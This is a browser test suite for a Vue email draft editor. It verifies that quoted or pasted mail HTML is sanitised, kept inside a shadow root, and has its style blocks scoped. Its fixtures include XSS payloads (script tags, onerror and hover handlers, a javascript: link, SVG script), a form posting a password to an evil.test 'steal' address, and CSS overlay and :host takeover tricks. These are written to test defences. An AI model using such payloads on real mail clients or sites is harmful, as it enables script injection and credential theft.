// Runs in Chromium: the cleaning, the shadow root and the editing are the browser's own.
import { afterEach, describe, expect, it } from 'vitest';
import { mount, type VueWrapper } from '@vue/test-utils';
import EmailDraftEditor from './email_draft_editor.vue';
import type { EmailDraftEditorHandle } from './email_draft_editor_handle';
import { EMPTY_DRAFT_CONTENT, draftEditorContent } from './email_draft_editor_content';

/**
 * Has no path, so relative addresses with and without a leading slash resolve against the same
 * root.
 */
const BASE = 'https://mail.hz.test';

declare global {
  // Every script or handler in the test mails pushes its label here. The array is created on first
  // use, so `undefined` proves that none of them ran.
  interface Window {
    __draftRan?: string[];
  }
}

/**
 * Holds the last mounted editor for the cleanup. A test that mounts a second one has to unmount
 * the first itself, as this variable then points to the new one.
 */
let wrapper: VueWrapper | undefined;
afterEach(() => {
  wrapper?.unmount();
  wrapper = undefined;
  delete window.__draftRan;
});

/**
 * Attached to the document because focus, selection, layout and computed styles need a connected
 * element. The handle is read right after mounting, so the component must emit `ready`
 * synchronously, with the handle as its first argument.
 */
function mountEditor(html: string): { wrapper: VueWrapper; handle: EmailDraftEditorHandle; editor: HTMLElement } {
  wrapper = mount(EmailDraftEditor, { props: { html, baseUrl: BASE }, attachTo: document.body });
  const handle = wrapper.emitted('ready')![0]![0] as EmailDraftEditorHandle;
  const editor = shadowHost(wrapper).shadowRoot!.getElementById('editor')!;
  return { wrapper, handle, editor };
}

/**
 * Finds the host by its `shadowRoot`, which is null for a closed root, so this relies on an open
 * one. The component's own root element is not among the candidates, only its descendants.
 */
function shadowHost(mounted: VueWrapper): HTMLElement {
  return [...(mounted.element as HTMLElement).querySelectorAll<HTMLElement>('*')].find((el) => el.shadowRoot)!;
}

/**
 * Goes through the browser's editing command, which fires `input` as real typing does; changing
 * the DOM directly would not, and the editor would not count it as an edit.
 */
function typeAtEnd(editor: HTMLElement, text: string): void {
  editor.focus();
  const selection = window.getSelection()!;
  selection.selectAllChildren(editor);
  selection.collapseToEnd();
  document.execCommand('insertText', false, text);
}

/** Gives broken images time to fail and any handler time to run. */
async function settle(root: ParentNode): Promise<void> {
  // Only `error` is awaited for an unfinished image, so the images in a test mail must be ones
  // that fail; one that loaded later would keep this waiting.
  await Promise.all(
    [...root.querySelectorAll('img')].map((img) =>
      img.complete ? undefined : new Promise((resolve) => img.addEventListener('error', resolve, { once: true })),
    ),
  );
  await new Promise((resolve) => setTimeout(resolve, 50));
}

/**
 * Each part carries a different way to run code or send data: a script, a failing image, a script
 * link, a form, a frame, a script inside SVG and a hover handler. The labels tell which one ran.
 */
const HOSTILE =
  '<p>原邮件</p><script>(window.__draftRan ??= []).push("script")</script>' +
  '<img src="data:image/png;base64,AAAA" onerror="(window.__draftRan ??= []).push(\'onerror\')">' +
  '<a href="javascript:(window.__draftRan ??= []).push(\'link\')">点我</a>' +
  '<form action="https://evil.test/steal"><input name="pw"><button>提交</button></form>' +
  '<iframe src="https://evil.test"></iframe><svg><script>(window.__draftRan ??= []).push("svg")</script></svg>' +
  '<div onmouseover="(window.__draftRan ??= []).push(\'hover\')">悬停</div>';

describe('a draft that quotes a hostile mail', () => {
  it('runs nothing in the editor, and reads back without the dangerous parts', async () => {
    const { handle, editor } = mountEditor(HOSTILE);
    await settle(editor);
    // Hover and link code would run only on interaction, so both are triggered by hand before the
    // check.
    editor.querySelector('div')?.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
    editor.querySelector('a')?.click();
    await settle(editor);

    expect(window.__draftRan).toBeUndefined();
    expect(editor.textContent).toContain('原邮件');
    expect(editor.querySelector('script, form, input, button, iframe, [onerror], [onmouseover]')).toBeNull();
    // The link element and its text survive; only the address is taken away.
    expect(editor.querySelector('a')!.hasAttribute('href')).toBe(false);
    // Checks the second way out: the HTML read back for saving, not just the live DOM.
    expect(handle.html()).not.toMatch(/<script|onerror|onmouseover|javascript:|<form|<iframe/i);
  });

  it('cleans HTML that is pasted in', async () => {
    const { handle, editor } = mountEditor('<p>正文</p>');
    // Inserts nothing; it focuses the editor and puts the caret at the end, where the paste should
    // go.
    typeAtEnd(editor, '');
    const data = new DataTransfer();
    data.setData(
      'text/html',
      '<b>粘贴</b><img src="data:image/png;base64,AAAA" onerror="(window.__draftRan ??= []).push(\'paste\')">',
    );
    data.setData('text/plain', '粘贴');
    // A paste event made by script has no default action in the browser, so content can arrive
    // only through the editor's own paste handling. Finding a `<b>` afterwards shows that the HTML
    // flavour was used, not the plain text.
    editor.dispatchEvent(new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }));
    await settle(editor);

    expect(window.__draftRan).toBeUndefined();
    expect(editor.querySelector('b')?.textContent).toBe('粘贴');
    expect(editor.querySelector('[onerror]')).toBeNull();
    expect(handle.edited).toBe(true);
  });

  it('keeps the mail styles inside the editor and the page styles outside it', async () => {
    const outside = document.createElement('p');
    outside.textContent = '应用';
    document.body.appendChild(outside);
    const pageStyle = document.createElement('style');
    pageStyle.textContent = 'p.quoted { color: rgb(0, 128, 0); }';
    document.head.appendChild(pageStyle);
    try {
      const before = getComputedStyle(outside).color;
      const { editor } = mountEditor('<style>p { color: rgb(255, 0, 0); }</style><p class="quoted">引用</p>');
      const quoted = editor.querySelector('p')!;
      // The page's `p.quoted` is more specific than the mail's `p` and would win in one shared
      // tree. Red instead of green shows that the page rule stops at the shadow boundary.
      expect(getComputedStyle(quoted).color).toBe('rgb(255, 0, 0)');
      expect(getComputedStyle(outside).color).toBe(before);
    } finally {
      // Both elements were added outside the component, so unmounting would leave them for the
      // next test.
      outside.remove();
      pageStyle.remove();
    }
  });

  it('keeps what the mail positions or moves inside the editor', async () => {
    const box = document.createElement('div');
    // The box covers 300 to 500 across and 300 to 400 down. The mail's `:host` rule tries to shift
    // it by -300 each way, to the top left corner, and its fixed block tries to fill the window.
    box.style.cssText = 'position:absolute;left:300px;top:300px;width:200px;height:100px';
    document.body.appendChild(box);
    try {
      wrapper = mount(EmailDraftEditor, {
        props: {
          html:
            '<style>:host{position:fixed!important;inset:0!important;transform:translate(-300px,-300px)!important;' +
            'z-index:2147483647!important;contain:none!important}</style>' +
            '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;background:red">假的按钮</div>',
          baseUrl: BASE,
        },
        attachTo: box,
      });
      const host = shadowHost(wrapper);
      // The point (20, 20) lies far outside the box. A hit inside a shadow tree is reported as its
      // host, hence the comparison with `host` as well as the containment check.
      const hit = document.elementFromPoint(20, 20);
      expect(hit === host || wrapper.element.contains(hit)).toBe(false);
    } finally {
      box.remove();
    }
  });
});

describe('the style blocks of a quoted mail', () => {
  const REPLY = '<div class="mine">我的回复</div><hr>';
  const QUOTE = '<div class="quoted">引用的正文</div>';
  // The three blocks aim at the host, at the editor element by its id, and at everything through
  // `*`.
  const HOSTILE_CSS = [
    ':host{position:fixed!important;height:0!important;display:none!important}',
    '#editor{display:none!important;min-height:0!important;height:0!important}',
    '*{color:rgb(255, 0, 0)}',
  ];

  const heightOf = (mounted: VueWrapper) => (mounted.element as HTMLElement).getBoundingClientRect().height;

  it.each(HOSTILE_CSS)('"%s" leaves the editor its height and reaches the quote only', async (css) => {
    const plain = mountEditor(REPLY + QUOTE);
    const height = heightOf(plain.wrapper);
    // Guards the comparison below: two collapsed editors would also have equal heights.
    expect(height).toBeGreaterThan(100);
    // Must go before the second mount, which overwrites the shared `wrapper`.
    plain.wrapper.unmount();

    const html = `${REPLY}<style>${css}</style>${QUOTE}`;
    const { wrapper, handle, editor } = mountEditor(html);
    const host = shadowHost(wrapper);
    // A style element takes no space of its own, so the height must match the plain draft exactly.
    expect(heightOf(wrapper)).toBe(height);
    expect(getComputedStyle(host).position).toBe('relative');
    expect(getComputedStyle(editor).display).toBe('block');
    // The reply stands before the style block, so even `*` must not colour it.
    expect(getComputedStyle(editor.querySelector('.mine')!).color).not.toBe('rgb(255, 0, 0)');
    // What is saved is the draft as written, its style block unchanged.
    expect(handle.html()).toBe(html);
  });

  // The counterpart to the cases above: scoping must not simply discard the rules. `div` matches
  // both the reply and the quote, but only the quote may turn red.
  it('the quote keeps its own look', async () => {
    const { editor } = mountEditor(`${REPLY}<style>div{color:rgb(255, 0, 0)}.quoted{font-size:30px}</style>${QUOTE}`);
    const quoted = editor.querySelector('.quoted')!;
    expect(getComputedStyle(quoted).color).toBe('rgb(255, 0, 0)');
    expect(getComputedStyle(quoted).fontSize).toBe('30px');
    expect(getComputedStyle(editor.querySelector('.mine')!).color).not.toBe('rgb(255, 0, 0)');
  });

  // The scope starts at the style block and ends with its parent. `b` stands before the block and
  // `.after` outside the blockquote, so although the selectors match both, only `.in` turns red.
  it('a block inside the quote reaches what follows it there, not what comes after the quote', async () => {
    const { editor } = mountEditor(
      `${REPLY}<blockquote><b>前</b><style>b,p{color:rgb(255, 0, 0)}</style><p class="in">引用</p></blockquote><p class="after">之后</p>`,
    );
    const color = (selector: string) => getComputedStyle(editor.querySelector(selector)!).color;
    expect(color('.in')).toBe('rgb(255, 0, 0)');
    expect([color('blockquote > b'), color('.after')]).not.toContain('rgb(255, 0, 0)');
  });

  it('a style block that enters later, or a draft loaded anew, is scoped as well', async () => {
    const { wrapper, handle, editor } = mountEditor(REPLY + QUOTE);
    const height = heightOf(wrapper);
    // Enters the DOM without `load` or a paste, so the editor has to notice the new block by
    // itself.
    editor.insertAdjacentHTML('beforeend', '<style>:host{position:fixed!important}</style><p>后来的</p>');
    // Gives it a single microtask turn; scoping that waited for a timer or a frame would come too
    // late.
    await Promise.resolve();
    expect(getComputedStyle(shadowHost(wrapper)).position).toBe('relative');
    expect(heightOf(wrapper)).toBeGreaterThanOrEqual(height);

    handle.load(`<style>:host{display:none!important}</style>${QUOTE}`);
    // Nothing is awaited after `load`, so it must scope the new style block before it returns.
    expect(getComputedStyle(shadowHost(wrapper)).display).toBe('block');
    expect(heightOf(wrapper)).toBeGreaterThan(100);
  });
});

describe('editing and reloading', () => {
  it('is unedited after a load, edited after typing, and reports each change', async () => {
    const { wrapper, handle, editor } = mountEditor('<p>你好</p>');
    expect(handle.edited).toBe(false);
    typeAtEnd(editor, '，世界');
    expect(handle.edited).toBe(true);
    // One insert command has to give exactly one `input` event, and the initial load none.
    expect(wrapper.emitted('input')).toHaveLength(1);
    expect(handle.html()).toContain('你好，世界');
    expect(handle.text()).toBe('你好，世界');

    handle.load('<p>重新载入</p>');
    // `load` replaces the content and makes it the new unedited state, although the user had typed
    // before.
    expect(handle.edited).toBe(false);
    expect(handle.text()).toBe('重新载入');
  });

  it('keeps the edits when the same draft HTML arrives again, and reloads on a different one', async () => {
    const { wrapper, handle, editor } = mountEditor('<p>草稿</p>');
    typeAtEnd(editor, '已改');
    // An equal string must not trigger a reload, or a parent passing the same draft again would
    // wipe what was typed.
    await wrapper.setProps({ html: '<p>草稿</p>' });
    expect(handle.text()).toBe('草稿已改');
    // Different HTML wins over the local edits: the typed text is gone and the edited flag is
    // cleared.
    await wrapper.setProps({ html: '<p>服务器的新正文</p>' });
    expect(handle.text()).toBe('服务器的新正文');
    expect(handle.edited).toBe(false);
  });

  it('shows the placeholder only once the user has emptied it', async () => {
    // Nothing is left once the page tags are stripped, so the editor starts with the one empty
    // line. That content is blank too, yet the mark stays off until the user empties the draft.
    const { editor } = mountEditor('<html><head></head><body></body></html>');
    expect(editor.innerHTML).toBe(EMPTY_DRAFT_CONTENT);
    expect(editor.hasAttribute('data-blank')).toBe(false);
    typeAtEnd(editor, 'x');
    expect(editor.hasAttribute('data-blank')).toBe(false);
    editor.focus();
    // Both commands act on the focused editor, so the focus call has to come first.
    document.execCommand('selectAll');
    document.execCommand('delete');
    expect(editor.hasAttribute('data-blank')).toBe(true);
    expect(getComputedStyle(editor, '::before').content).toBe('"写点什么…"');
  });
});

describe('the editor content of a draft', () => {
  // Each entry is a title, the draft HTML and the expected content. The two empty-line cases take
  // different paths: blanks are caught before cleaning, while a lone script is still text then and
  // becomes empty only once the sanitiser has removed it. A `data:` address is dropped from a
  // link, though image data is allowed in an `img`.
  it.each([
    [
      'page tags and a viewport line go',
      '<html><head><meta name="viewport" content="width=1200"></head><body><p>正文</p></body></html>',
      '<p>正文</p>',
    ],
    ['nothing but blanks is one empty line', '<body>  \n </body>', EMPTY_DRAFT_CONTENT],
    ['only a script is one empty line', '<script>alert(1)</script>', EMPTY_DRAFT_CONTENT],
    [
      'a relative image loads from the server',
      '<img src="/media/a.png">',
      `<img src="${BASE}/media/a.png" referrerpolicy="no-referrer">`,
    ],
    [
      'a relative link points at the server',
      '<a href="files/a.pdf">附件</a>',
      `<a href="${BASE}/files/a.pdf">附件</a>`,
    ],
    [
      'a web link stays, its target goes',
      '<a href="https://example.com/x" target="_top">网页</a>',
      '<a href="https://example.com/x">网页</a>',
    ],
    ['a mailto link stays', '<a href="mailto:li@hz.test">写信</a>', '<a href="mailto:li@hz.test">写信</a>'],
    ['a data: link goes', '<a href="data:text/html,<b>x</b>">x</a>', '<a>x</a>'],
    [
      'a leading style block stays with the content',
      '<style>p{color:red}</style><p>红</p>',
      '<style>p{color:red}</style><p>红</p>',
    ],
  ])('%s', (_name, html, content) => {
    // Compares the exact string, so attribute order counts: `referrerpolicy` follows `src` because
    // the sanitiser hook adds it last.
    expect(draftEditorContent(html, BASE)).toBe(content);
  });
});
